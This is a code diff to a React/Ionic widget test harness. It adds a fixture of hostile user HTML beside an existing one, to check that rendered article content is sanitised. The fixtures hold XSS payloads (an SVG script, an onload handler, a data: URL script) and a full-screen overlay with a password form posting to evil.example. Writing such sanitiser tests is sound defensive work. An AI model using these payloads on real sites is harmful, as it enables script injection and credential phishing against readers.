@@ -21,6 +21,13 @@ const HOSTILE =
   '<svg><script>window.__pwned = 1</script><circle r="4" onload="window.__pwned = 1"/></svg>' +
   '<a href="data:text/html,<script>parent.__pwned=1</script>">数据链接</a>';
 
+/** One user's article that would cover every reader's screen and ask for a password. */
+const OVERLAY =
+  '<p>普通段落</p>' +
+  '<div data-overlay style="position:fixed;inset:0;z-index:99999;background:#f00;color:#fff;transform:scale(3)">全屏覆盖</div>' +
+  '<form action="https://evil.example/"><label>密码 <input type="password" name="pw"></label>' +
+  '<button type="submit">提交</button><select><option>甲</option></select><textarea>留言</textarea></form>';
+
 /** The article body and the picture gallery, for the widget tests. */
 export default function WidgetsHarness() {
   return (
@@ -63,6 +70,7 @@ export default function WidgetsHarness() {
             </button>
           </div>
           {myHtmlContainer(HOSTILE, { testId: 'hostile-body' })}
+          {myHtmlContainer(OVERLAY, { testId: 'overlay-body' })}
         </div>
       </IonContent>
     </IonPage>
